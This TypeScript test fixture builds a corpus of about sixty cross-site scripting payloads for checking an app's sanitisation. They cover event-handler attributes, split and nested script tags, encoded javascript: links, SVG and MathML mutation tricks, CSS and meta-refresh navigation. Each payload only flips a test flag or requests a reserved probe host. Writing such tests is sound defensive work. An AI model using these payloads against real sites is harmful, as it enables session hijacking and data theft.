// Our own corpus of hostile markup. Each payload, if it ever runs, writes its number to
// `window.__xssTrap`; each one that would load something asks the probe host for it, and
// each one that would navigate goes there too. The traps (xss_traps.ts) watch all three.
//
// A record carries its payload behind a label ("[x07] ...") that survives every way the app
// shows text (as text, stripped of tags, cut after a few characters, lower-cased), so a test
// can tell that the record reached the screen at all.

export const probeHost = 'xss-probe.invalid';
const probe = (n: number, what = 'r') => `http://${probeHost}/${what}${n}`;
const run = (n: number) => `window.__xssTrap=${n}`;
const b64 = (text: string) => Buffer.from(text).toString('base64');

export interface Payload {
  n: number;
  kind: string;
  markup: string;
}

const raw: [kind: string, make: (n: number) => string][] = [
  // Event-handler attributes.
  ['img onerror', (n) => `<img src=xss-probe-${n} onerror="${run(n)}">`],
  ['svg onload', (n) => `<svg onload="${run(n)}"></svg>`],
  ['body onload', (n) => `<body onload="${run(n)}">`],
  ['input autofocus onfocus', (n) => `<input autofocus onfocus="${run(n)}">`],
  ['details ontoggle', (n) => `<details open ontoggle="${run(n)}"><summary>x</summary></details>`],
  ['video source onerror', (n) => `<video><source onerror="${run(n)}"></video>`],
  ['audio onerror', (n) => `<audio src=xss-probe-${n} onerror="${run(n)}"></audio>`],
  ['marquee onstart', (n) => `<marquee onstart="${run(n)}">m</marquee>`],
  ['full-screen pointer handler', (n) => `<x style="position:fixed;inset:0;display:block" onpointerover="${run(n)}">`],
  ['handler with entity-encoded code', (n) => `<img src=xss-probe-${n} onerror=&#119;indow.__xssTrap=${n}>`],
  ['handler through atob', (n) => `<img src=xss-probe-${n} onerror=eval(atob('${b64(run(n))}'))>`],
  // Script elements, plain, nested and split.
  ['script', (n) => `<script>${run(n)}</script>`],
  ['nested script', (n) => `<scr<script>ipt>${run(n)}</scr</script>ipt>`],
  ['svg script', (n) => `<svg><script>${run(n)}</script></svg>`],
  ['script src', (n) => `<script src="${probe(n)}"></script>`],
  // javascript: and data: links.
  ['javascript link', (n) => `<a href="javascript:${run(n)}">tap ${n}</a>`],
  ['mixed-case javascript link', (n) => `<a href="JaVaScRiPt:${run(n)}">tap ${n}</a>`],
  ['entity-encoded javascript link', (n) => `<a href="&#106;avascript&colon;${run(n)}">tap ${n}</a>`],
  ['javascript link with a tab', (n) => `<a href="java&#x09;script:${run(n)}">tap ${n}</a>`],
  ['data html link', (n) => `<a href="data:text/html;base64,${b64(`<script>${run(n)}</script>`)}">tap ${n}</a>`],
  ['form action', (n) => `<form action="javascript:${run(n)}"><button>send ${n}</button></form>`],
  ['button formaction', (n) => `<button formaction="javascript:${run(n)}">go ${n}</button>`],
  ['plain-text javascript address', (n) => `javascript:${run(n)}`],
  // Frames and embedded documents.
  ['iframe javascript', (n) => `<iframe src="javascript:${run(n)}"></iframe>`],
  ['iframe srcdoc', (n) => `<iframe srcdoc="<script>${run(n)}</script>"></iframe>`],
  ['iframe remote', (n) => `<iframe src="${probe(n)}"></iframe>`],
  ['object data', (n) => `<object data="data:text/html,<script>${run(n)}</script>"></object>`],
  ['embed svg', (n) => `<embed src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${run(n)}'/>">`],
  // SVG and MathML tricks.
  ['svg xlink link', (n) => `<svg><a xlink:href="javascript:${run(n)}"><text x=10 y=20>tap ${n}</text></a></svg>`],
  ['svg animate onbegin', (n) => `<svg><animate onbegin="${run(n)}" attributeName=x dur=1s></animate></svg>`],
  [
    'svg set href',
    (n) => `<svg><a><set attributeName=href to="javascript:${run(n)}"/><text y=20>tap ${n}</text></a></svg>`,
  ],
  ['svg style mutation', (n) => `<svg><style><img src=xss-probe-${n} onerror="${run(n)}"></style></svg>`],
  ['math href', (n) => `<math href="javascript:${run(n)}">tap ${n}</math>`],
  [
    'math mglyph style mutation',
    (n) => `<math><mtext><table><mglyph><style><img src=xss-probe-${n} onerror="${run(n)}">`,
  ],
  [
    'form math namespace confusion',
    (n) => `<form><math><mtext></form><form><mglyph><style></math><img src=xss-probe-${n} onerror="${run(n)}">`,
  ],
  // Broken, nested and breaking-out markup.
  ['broken opening', (n) => `<<img src=xss-probe-${n} onerror="${run(n)}">`],
  ['unclosed tag', (n) => `<img src=xss-probe-${n} onerror="${run(n)}"`],
  ['attribute breakout', (n) => `"><img src=xss-probe-${n} onerror="${run(n)}">`],
  ['comment breakout', (n) => `--><svg onload="${run(n)}"></svg>`],
  ['comment mutation', (n) => `<!--<img src="--><img src=xss-probe-${n} onerror="${run(n)}">-->`],
  ['textarea breakout', (n) => `</textarea><img src=xss-probe-${n} onerror="${run(n)}">`],
  ['title breakout', (n) => `</title><img src=xss-probe-${n} onerror="${run(n)}">`],
  ['deeply nested link', (n) => `<div><p><b><i><u><a href="javascript:${run(n)}">deep ${n}</a></u></i></b></p></div>`],
  // Entity-encoded and double-encoded markup (a decode before rendering would revive them).
  ['entity-encoded markup', (n) => `&lt;img src=xss-probe-${n} onerror="${run(n)}"&gt;`],
  ['double-encoded markup', (n) => `&amp;lt;img src=xss-probe-${n} onerror=&amp;quot;${run(n)}&amp;quot;&amp;gt;`],
  ['numeric-encoded markup', (n) => `&#60;script&#62;${run(n)}&#60;/script&#62;`],
  ['url-encoded markup', (n) => encodeURIComponent(`<img src=xss-probe-${n} onerror="${run(n)}">`)],
  // CSS.
  ['css expression', (n) => `<div style="width:expression(${run(n)})">css ${n}</div>`],
  ['css background url', (n) => `<div style="background:url(${probe(n)})">bg ${n}</div>`],
  ['style import', (n) => `<style>@import '${probe(n)}';</style>`],
  ['link stylesheet', (n) => `<link rel=stylesheet href="${probe(n)}">`],
  // Resources and navigation without script.
  ['remote image', (n) => `<img src="${probe(n)}">`],
  ['remote srcset', (n) => `<img srcset="${probe(n)} 1x">`],
  ['base href', (n) => `<base href="${probe(n, 'base')}/">`],
  ['meta refresh', (n) => `<meta http-equiv="refresh" content="0;url=${probe(n, 'nav')}">`],
  ['top-frame link', (n) => `<a href="${probe(n, 'nav')}" target="_top">out ${n}</a>`],
  // Template and noscript mutations.
  ['template content', (n) => `<template><img src=xss-probe-${n} onerror="${run(n)}"></template>`],
  [
    'noscript mutation',
    (n) => `<noscript><p title="</noscript><img src=xss-probe-${n} onerror=${run(n)}>"></noscript>`,
  ],
  // Text that a template engine or an interpolation would run.
  ['template expression', (n) => `{{constructor.constructor('${run(n)}')()}}`],
  ['interpolation', (n) => `\${${run(n)}}`],
];

export const corpus: Payload[] = raw.map(([kind, make], index) => ({ n: index + 1, kind, markup: make(index + 1) }));

/** "[x07]": the label of payload 7, which every way of showing text keeps. */
export const labelOf = (n: number) => `[x${String(n).padStart(2, '0')}]`;

/** A record's text: the label, then the payload. */
export const hostile = (p: Payload) => `${labelOf(p.n)} ${p.markup}`;

/** The whole corpus in one text, for the screens that show one text where a list shows many. */
export const wholeCorpus = corpus.map(hostile).join(' ');

/** Every label in a text (some screens show names in capitals). */
export function labelsIn(text: string): Set<number> {
  return new Set([...text.matchAll(/\[x(\d\d)\]/gi)].map((m) => Number(m[1])));
}
